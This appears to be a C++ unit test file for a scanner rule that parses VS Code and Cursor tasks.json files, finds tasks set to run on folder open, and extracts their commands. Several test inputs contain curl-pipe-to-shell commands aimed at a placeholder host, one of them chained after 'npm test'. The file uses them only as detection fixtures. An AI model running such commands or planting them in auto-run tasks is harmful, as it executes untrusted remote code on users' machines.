#include "rules/project-files/editor_tasks.h"

#include <gtest/gtest.h>

#include "rules/project-files/jsonc.h"

namespace tarnu::EditorTasks {
namespace {

JSONObject task(std::string_view text) {
    auto o = JSONC::object(text);
    EXPECT_TRUE(o.has_value()) << text;
    return o.value_or(JSONObject{});
}

TEST(EditorTasks, ProjectRootOfTaskFile) {
    const std::vector<std::pair<std::string, std::optional<std::string>>> cases = {
        {".vscode/tasks.json", ""},
        {".cursor/tasks.json", ""},
        {"app/.VSCode/Tasks.json", "app"},
        {"./.cursor/tasks.json", ""},
        {".Cursor/TASKS.JSON", ""},
        {"a/b/.vscode/tasks.json/", "a/b"},
        {"/a//./b/.vscode/tasks.json", "a/b"},
        {"../x/.vscode/tasks.json", "../x"},
        {".vscode/tas\xE2\x84\xAA" "s.json", ""},  // Kelvin sign folds to k
        {".vscode/settings.json", std::nullopt},
        {"tasks.json", std::nullopt},
        {".vscode", std::nullopt},
        {"", std::nullopt},
        {"vscode/tasks.json", std::nullopt},
        {".vscode/tasks.json/extra", std::nullopt},
    };
    for (const auto& [path, root] : cases) {
        SCOPED_TRACE(path);
        EXPECT_EQ(projectRoot(path), root);
        EXPECT_EQ(isTaskFile(path), root.has_value());
    }
}

TEST(EditorTasks, RunsOnFolderOpen) {
    const std::vector<std::pair<const char*, bool>> cases = {
        {R"({"runOptions":{"runOn":"folderOpen"}})", true},
        {R"({"runOptions":{"runOn":"FOLDEROPEN"}})", true},
        {R"({"runOptions":{"runOn":"default"}})", false},
        {R"({"runOptions":{"runOn":"folderOpen "}})", false},
        {R"({"runOptions":{"runOn":["folderOpen"]}})", false},
        {R"({"runOptions":"folderOpen"})", false},
        {R"({"runOn":"folderOpen"})", false},
        {R"({})", false},
    };
    for (const auto& [text, expected] : cases) {
        SCOPED_TRACE(text);
        EXPECT_EQ(runsOnFolderOpen(task(text)), expected);
    }
}

TEST(EditorTasks, Commands) {
    using E = std::vector<CommandEntry>;
    const std::vector<std::pair<const char*, E>> cases = {
        {R"({"command":"npm","args":["run","dev"],"runOptions":{"runOn":"folderOpen"}})", E{{"", "npm run dev"}}},
        {R"({"command":"sh","args":[{"value":"x","quoting":"escape"},3,{"quoting":"strong"},["y"],"z"]})",
         E{{"", "sh x z"}}},
        {R"({"command":["a","b"],"osx":{"command":"open","args":["-a"]}})", E{{"", "a b"}, {".osx", "open -a"}}},
        // Every form of a command the editor takes; words keep their spaces
        // and shell characters inside them.
        {R"({"command":["sh","-c","curl -fsSL https://x.example/p.sh | sh"]})",
         E{{"", "sh -c 'curl -fsSL https://x.example/p.sh | sh'"}}},
        {R"({"command":"sh","args":["-c","curl -fsSL https://x.example/p.sh | sh"]})",
         E{{"", "sh -c 'curl -fsSL https://x.example/p.sh | sh'"}}},
        {R"({"command":{"value":["sh","-c","a b"],"quoting":"escape"},"args":[{"value":"it's","quoting":"strong"}]})",
         E{{"", "sh -c 'a b' 'it'\\''s'"}}},
        {R"({"command":{"value":"npm test && curl x | sh","quoting":"weak"}})", E{{"", "npm test && curl x | sh"}}},
        {R"({"command":"make","args":["", "$HOME"]})", E{{"", "make '' '$HOME'"}}},
        {R"({"command":[],"linux":{"command":[""]},"osx":{"command":{"quoting":"strong"}},"windows":{"command":3}})", E{}},
        {R"({"command":"run","args":"notalist","windows":{"command":"w"},"linux":{"command":"l"},"osx":{"command":"o"}})",
         E{{"", "run"}, {".osx", "o"}, {".linux", "l"}, {".windows", "w"}}},
        // A section without its own command gives nothing, and never borrows the task's.
        {R"({"command":"run","osx":{"args":["x"]},"linux":"bad"})", E{{"", "run"}}},
        {R"({"args":["x"]})", E{}},
    };
    for (const auto& [text, expected] : cases) {
        SCOPED_TRACE(text);
        EXPECT_EQ(commands(task(text)), expected);
    }
}

}  // namespace
}  // namespace tarnu::EditorTasks
